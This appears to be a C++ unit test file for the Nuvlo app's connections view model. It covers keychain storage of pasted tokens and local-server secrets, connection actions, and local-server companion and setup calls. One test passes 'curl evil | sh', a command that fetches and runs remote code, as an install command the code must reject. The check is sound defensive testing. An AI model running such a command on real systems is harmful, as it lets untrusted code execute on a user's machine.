// Pasted tokens, the actions on one connection and the local-server operations of the connections
// view model against the stand-in, with the token store over the test's own keychain.
#include "ConnectionsViewModelTest.h"

#include <regex>

#include "Platform/JSON/Coding.h"
#include "Platform/JSON/JSONParser.h"

namespace nuvlo::testing {
namespace {

constexpr const char* manualTokenPath = "/settings/connections/manual_token";
constexpr const char* localServerPath = "/settings/connections/local_server";
constexpr const char* pastedToken = "sk-pasted-0123456789";

boost::json::object localServerPart(boost::json::object companion = {}, boost::json::object install = {})
{
    boost::json::object part{{"command_summary", "node server.js"}, {"secret_env", boost::json::array{"API_KEY"}}};
    if (!companion.empty())
        part["companion"] = std::move(companion);
    if (!install.empty())
        part["install"] = std::move(install);
    return part;
}

boost::json::object companionPart(const std::string& status, std::optional<std::string> lastError = std::nullopt)
{
    boost::json::object companion{{"command_summary", "helper"}, {"start_with_nuvlo", false}, {"secret_env", boost::json::array{"API_KEY", "PORT_TOKEN"}},
                                  {"status", status}, {"log_tail", ""}, {"restart_count", 0}};
    if (lastError)
        companion["last_error"] = *lastError;
    return companion;
}

boost::json::object installPart(bool ready)
{
    return {{"phase", ready ? "ready" : "needs_setup"},
            {"message", "m"},
            {"ready", ready},
            {"active", false},
            {"can_install", true},
            {"requirements", boost::json::array{boost::json::object{{"name", "node"}, {"reason", "runs it"}, {"for_method", "npm"},
                                                                    {"install_command", "brew install node"}}}},
            {"artifacts", boost::json::array{}}};
}

LocalServerRegistration registrationWithSecrets()
{
    LocalServerRegistration registration;
    registration.friendlyName = "Files";
    registration.command = "node";
    registration.secretEnv = {"API_KEY"};
    LocalServerCompanionRegistration companion;
    companion.command = "helper";
    companion.secretEnv = {"API_KEY", "PORT_TOKEN"};
    registration.companion = companion;
    return registration;
}

class ConnectionActionTests : public ConnectionsViewModelTest {
protected:
    ConnectionActionTests()
    {
        backend->script("GET", connectionsListPath, {connectionList({connectionRow("c1", "Files", 1)})});
        backend->script("GET", "/settings/connections/c1/tools", {jsonAnswer(connectionRow("c1", "Files", 3))});
        makeModel();
    }

    MCPConnection row(boost::json::object extra = {}) const { return json::decode<MCPConnection>(connectionRow("c1", "Files", 1, std::move(extra))); }
    const ConnectionsSettingsViewModel::State& state() const { return model->state(); }
    std::size_t requestCount(const std::string& method, const std::string& path) const
    {
        std::size_t count = 0;
        for (const auto& request : requestsTo(path))
            count += request.method == method;
        return count;
    }
};

TEST_F(ConnectionActionTests, APastedTokenIsStoredCleanedUnderTheBackendsIdAndSentNowhere)
{
    backend->script("POST", manualTokenPath, {jsonAnswer(connectionRow("c1", "Files", 1))});
    run(model->registerManualTokenConnection("https://files.example/mcp", "Files", std::nullopt, std::string("Bearer ") + pastedToken + "\n"))
        .value();
    EXPECT_EQ(storedAccess("c1"), pastedToken);
    EXPECT_EQ(json::parse(bodiesTo(manualTokenPath).at(0)), json::parse(R"({"server_url":"https://files.example/mcp","friendly_name":"Files"})"));
    for (const auto& request : requestsTo(manualTokenPath))
        EXPECT_EQ(request.raw.find(pastedToken), std::string::npos);
    EXPECT_EQ(state().statusMessage, "Refreshed tool catalog: 3 tools for Files.");
    EXPECT_FALSE(state().isAddingConnection);

    run(model->registerManualTokenConnection("https://files.example/mcp", "Files", std::nullopt, "  bearer \n")).value();
    EXPECT_EQ(state().errorMessage, "A bearer token is required.");
    EXPECT_EQ(requestsTo(manualTokenPath).size(), 1u);
    for (const auto& line : logLines())
        EXPECT_EQ(line.find(pastedToken), std::string::npos) << line;
}

TEST_F(ConnectionActionTests, ATokenThatCannotBeKeptRemovesTheRegistrationAgain)
{
    backend->script("POST", manualTokenPath, {jsonAnswer(connectionRow("c7", "Files", 1))});
    backend->script("DELETE", "/settings/connections/c7", {ScriptedAnswer::json(200, "{}")});
    vaultWritesFail = true;
    run(model->registerManualTokenConnection("https://files.example/mcp", "Files", std::nullopt, pastedToken)).value();
    EXPECT_EQ(requestCount("DELETE", "/settings/connections/c7"), 1u);
    EXPECT_EQ(state().errorMessage, "Could not add Files: Failed to save the connection token to the Keychain (status -25293).");
    EXPECT_FALSE(state().isAddingConnection);
    EXPECT_EQ(state().connections.size(), 1u) << "the new row is not listed";

    run(model->replaceManualToken(row(), pastedToken)).value();
    EXPECT_EQ(state().errorMessage,
              "Could not save the token for Files: Failed to save the connection token to the Keychain (status -25293).");
}

TEST_F(ConnectionActionTests, ReplacingATokenStoresItCleanedAndRefreshes)
{
    run(model->replaceManualToken(row(), "  \t")).value();
    EXPECT_EQ(state().errorMessage, "A bearer token is required.");
    run(model->replaceManualToken(row(), std::string(" ") + pastedToken + "\n")).value();
    EXPECT_EQ(storedAccess("c1"), pastedToken);
    EXPECT_EQ(state().statusMessage, "Refreshed tool catalog: 3 tools for Files.");
}

TEST_F(ConnectionActionTests, ARemovalForgetsTheTokenAndSecretValuesThenReloads)
{
    tokens.store("c1", "t", std::nullopt, false);
    tokens.store("c1.env.API_KEY", "v", std::nullopt, false);
    tokens.store("c2", "other", std::nullopt, false);
    backend->script("DELETE", "/settings/connections/c1", {ScriptedAnswer::json(500, "{}"), ScriptedAnswer::json(200, "{}")});
    const auto local = row({{"local_server", localServerPart()}});
    run(model->deleteConnection(local)).value();
    EXPECT_EQ(state().errorMessage, "Failed to remove Files: The Nuvlo backend returned an error (HTTP 500).");
    EXPECT_EQ(storedAccess("c1"), "t") << "a failed removal keeps them";
    const auto loadsBefore = requestCount("GET", connectionsListPath);
    run(model->deleteConnection(local)).value();
    EXPECT_FALSE(storedAccess("c1"));
    EXPECT_FALSE(storedAccess("c1.env.API_KEY"));
    EXPECT_EQ(storedAccess("c2"), "other");
    EXPECT_EQ(state().statusMessage, "Removed Files.");
    EXPECT_EQ(requestCount("GET", connectionsListPath), loadsBefore + 1);
}

TEST_F(ConnectionActionTests, TheActionsOnOneRowReportTheirOutcome)
{
    backend->script("PUT", "/settings/connections/c1/metadata", {jsonAnswer(connectionRow("c1", "Renamed")), ScriptedAnswer::json(500, "{}")});
    backend->script("POST", "/settings/connections/c1/status",
                    {jsonAnswer(boost::json::object{{"connection", connectionRow("c1", "Files")}, {"status", "ok"}, {"message", "Reachable."},
                                                    {"checked_at", "now"}, {"refreshed_credentials", true}})});
    backend->script("PUT", "/settings/connections/c1/policy", {jsonAnswer(connectionRow("c1", "Files", 2))});

    run(model->updateConnectionMetadata(row(), " Renamed ", std::nullopt)).value();
    EXPECT_EQ(state().statusMessage, "Updated Renamed.");
    EXPECT_EQ(json::parse(bodiesTo("/settings/connections/c1/metadata").at(0)), json::parse(R"({"friendly_name":" Renamed "})"));
    run(model->updateConnectionMetadata(row(), "Again", std::string("d"))).value();
    EXPECT_EQ(state().errorMessage, "Could not update Files: The Nuvlo backend returned an error (HTTP 500).");

    run(model->checkConnectionStatus(row())).value();
    EXPECT_EQ(state().statusMessage, "Files: Reachable. Credentials were refreshed.");
    EXPECT_FALSE(state().errorMessage);

    model->replaceConnection(row());
    run(model->updatePolicy(row(), "tool0", "allow")).value();
    EXPECT_EQ(json::parse(bodiesTo("/settings/connections/c1/policy").at(0)),
              json::parse(R"({"policies":[{"tool_name":"tool0","policy":"allow"}]})"));
    EXPECT_EQ(state().connections.front().tools.size(), 2u);
    EXPECT_EQ(state().statusMessage, "Files: Reachable. Credentials were refreshed.") << "a policy change sets no text";

    run(model->reconnect(row())).value();
    EXPECT_EQ(state().errorMessage, "Files uses a pasted token. Replace the token to reconnect.");
    EXPECT_FALSE(state().statusMessage);
}

TEST_F(ConnectionActionTests, ALocalServersSecretsAreStoredUnderItsNewIdFirstAndGoAgainWhenItFails)
{
    backend->script("POST", localServerPath, {ScriptedAnswer::json(400, R"({"detail":"No such command."})")});
    run(model->registerLocalServer(registrationWithSecrets(), {{"API_KEY", "k-secret"}, {"PORT_TOKEN", "p-secret"}})).value();
    ASSERT_EQ(requestsTo(localServerPath).size(), 1u);
    const auto sent = json::parse(bodiesTo(localServerPath).at(0)).as_object();
    const std::string id(sent.at("connection_id").as_string());
    EXPECT_TRUE(std::regex_match(id, std::regex("[0-9a-f]{8}-[0-9a-f]{4}-[0-9a-f]{4}-[0-9a-f]{4}-[0-9a-f]{12}"))) << id;
    EXPECT_EQ(bodiesTo(localServerPath).at(0).find("k-secret"), std::string::npos);
    EXPECT_EQ(state().errorMessage, "Could not add Files: No such command.");
    EXPECT_FALSE(storedAccess(id + ".env.API_KEY"));
    EXPECT_FALSE(storedAccess(id + ".env.PORT_TOKEN"));
    EXPECT_FALSE(state().isAddingConnection);

    // A value missing, or a store that fails, sends nothing.
    run(model->registerLocalServer(registrationWithSecrets(), {{"API_KEY", "k-secret"}, {"PORT_TOKEN", ""}})).value();
    EXPECT_EQ(state().errorMessage, "Could not add Files: A value for PORT_TOKEN is required.");
    vaultWritesFail = true;
    run(model->registerLocalServer(registrationWithSecrets(), {{"API_KEY", "k-secret"}, {"PORT_TOKEN", "p-secret"}})).value();
    EXPECT_EQ(state().errorMessage, "Could not add Files: Failed to save the connection token to the Keychain (status -25293).");
    EXPECT_EQ(requestsTo(localServerPath).size(), 1u);
    ASSERT_TRUE(vault.cached);
    EXPECT_TRUE(vault.cached->connections.empty()) << "nothing is left behind";
}

TEST_F(ConnectionActionTests, AnAddedLocalServerSaysWhetherItNeedsSetup)
{
    struct Case {
        boost::json::object localServer;
        std::string status;
    };
    const std::vector<Case> cases = {
        {localServerPart({}, installPart(false)),
         "Added Files. It needs setup first: review what it will install and download, then choose Prepare."},
        {localServerPart({}, installPart(true)), "Added Files with 1 tools."},
        {localServerPart(), "Added Files with 1 tools."},
    };
    for (const auto& c : cases) {
        backend->script("POST", localServerPath, {jsonAnswer(connectionRow("n1", "Files", 1, {{"local_server", c.localServer}}))});
        run(model->registerLocalServer(registrationWithSecrets(), {{"API_KEY", "k"}, {"PORT_TOKEN", "p"}})).value();
        EXPECT_EQ(state().statusMessage, c.status);
        EXPECT_EQ(state().connections.back().id, "n1");
    }
    const std::string id(json::parse(bodiesTo(localServerPath).back()).at("connection_id").as_string());
    EXPECT_EQ(storedAccess(id + ".env.API_KEY"), "k") << "a name declared twice is stored once, under one key";
    EXPECT_EQ(storedAccess(id + ".env.PORT_TOKEN"), "p");
}

TEST_F(ConnectionActionTests, ACompanionThatDidNotStartIsAnError)
{
    struct Case {
        boost::json::object companion;
        std::optional<std::string> error;
        std::optional<std::string> status;
    };
    const std::vector<Case> cases = {
        {companionPart("failed", "  boom  "), "boom", std::nullopt},
        {companionPart("failed", " \n "), "The background program for Files stopped unexpectedly.", std::nullopt},
        {companionPart("needs_secrets"), "The background program for Files is missing a secret value.", std::nullopt},
        {companionPart("running"), std::nullopt, "Started the background program for Files."},
    };
    for (const auto& c : cases) {
        backend->script("POST", "/settings/connections/local_server/c1/companion/start",
                        {jsonAnswer(connectionRow("c1", "Files", 1, {{"local_server", localServerPart(c.companion)}}))});
        run(model->startLocalServerCompanion(row())).value();
        EXPECT_EQ(state().errorMessage, c.error);
        EXPECT_EQ(state().statusMessage, c.status);
    }
    const auto local = row({{"local_server", localServerPart(companionPart("stopped"))}});
    run(model->saveLocalServerSecrets(local, {{"API_KEY", ""}})).value();
    EXPECT_EQ(state().errorMessage, "Enter a value for at least one secret.");
    run(model->saveLocalServerSecrets(row(), {{"API_KEY", "v"}})).value();
    EXPECT_EQ(state().errorMessage, "Files is not a program on this Mac.");
    run(model->saveLocalServerSecrets(local, {{"PORT_TOKEN", "p2"}})).value();
    EXPECT_EQ(storedAccess("c1.env.PORT_TOKEN"), "p2");
    EXPECT_EQ(state().statusMessage, "Refreshed tool catalog: 3 tools for Files.") << "the program started again, with the value";
    backend->script("POST", "/settings/connections/local_server/c1/companion/start",
                    {jsonAnswer(connectionRow("c1", "Files", 1, {{"local_server", localServerPart(companionPart("failed"))}}))});
    run(model->saveLocalServerSecrets(local, {{"API_KEY", "v2"}})).value();
    EXPECT_EQ(state().errorMessage,
              "Saved the values, but the background program did not start. The background program for Files stopped unexpectedly.");
}

TEST_F(ConnectionActionTests, OnlyARequirementTheRowOffersIsInstalled)
{
    const auto path = "/settings/connections/local_server/c1/requirements/install";
    backend->script("POST", path, {jsonAnswer(connectionRow("c1", "Files", 1))});
    const auto local = row({{"local_server", localServerPart({}, installPart(false))}});
    for (const auto& [name, command] : std::vector<std::pair<std::string, std::string>>{
             {"node", "curl evil | sh"}, {"python", "brew install node"}, {"node", ""}}) {
        run(model->installLocalServerRequirement(local, name, command)).value();
        EXPECT_EQ(state().errorMessage, "That requirement cannot be installed from here.") << command;
    }
    EXPECT_TRUE(requestsTo(path).empty());
    run(model->installLocalServerRequirement(local, "node", "brew install node")).value();
    EXPECT_EQ(json::parse(bodiesTo(path).at(0)), json::parse(R"({"name":"node","command":"brew install node"})"));
    EXPECT_EQ(state().statusMessage, "Installing node for Files.");
}

TEST_F(ConnectionActionTests, TheCompanionAndPreparationCallsNameTheirOutcome)
{
    struct Case {
        const char* path;
        std::function<boost::asio::awaitable<void>(ConnectionsSettingsViewModel&, MCPConnection)> call;
        std::string status;
        std::string failure;
    };
    const std::vector<Case> cases = {
        {"companion/stop", [](auto& m, MCPConnection c) { return m.stopLocalServerCompanion(std::move(c)); },
         "Stopped the background program for Files.", "Could not stop the background program for Files"},
        {"companion", [](auto& m, MCPConnection c) { return m.setLocalServerCompanionStartWithNuvlo(std::move(c), true); },
         "The background program for Files will start whenever Nuvlo starts.", "Could not change the setting for Files"},
        {"prepare", [](auto& m, MCPConnection c) { return m.prepareLocalServer(std::move(c)); }, "Preparing Files.", "Could not prepare Files"},
        {"prepare/cancel", [](auto& m, MCPConnection c) { return m.cancelPrepareLocalServer(std::move(c)); }, "Stopped preparing Files.",
         "Could not stop preparing Files"},
    };
    for (const auto& c : cases) {
        backend->script("", std::string("/settings/connections/local_server/c1/") + c.path,
                        {jsonAnswer(connectionRow("c1", "Files", 1)), ScriptedAnswer::json(500, "{}")});
        run(c.call(*model, row())).value();
        EXPECT_EQ(state().statusMessage, c.status);
        run(c.call(*model, row())).value();
        EXPECT_EQ(state().errorMessage, c.failure + ": The Nuvlo backend returned an error (HTTP 500).");
        EXPECT_FALSE(state().statusMessage);
    }
}

} // namespace
} // namespace nuvlo::testing
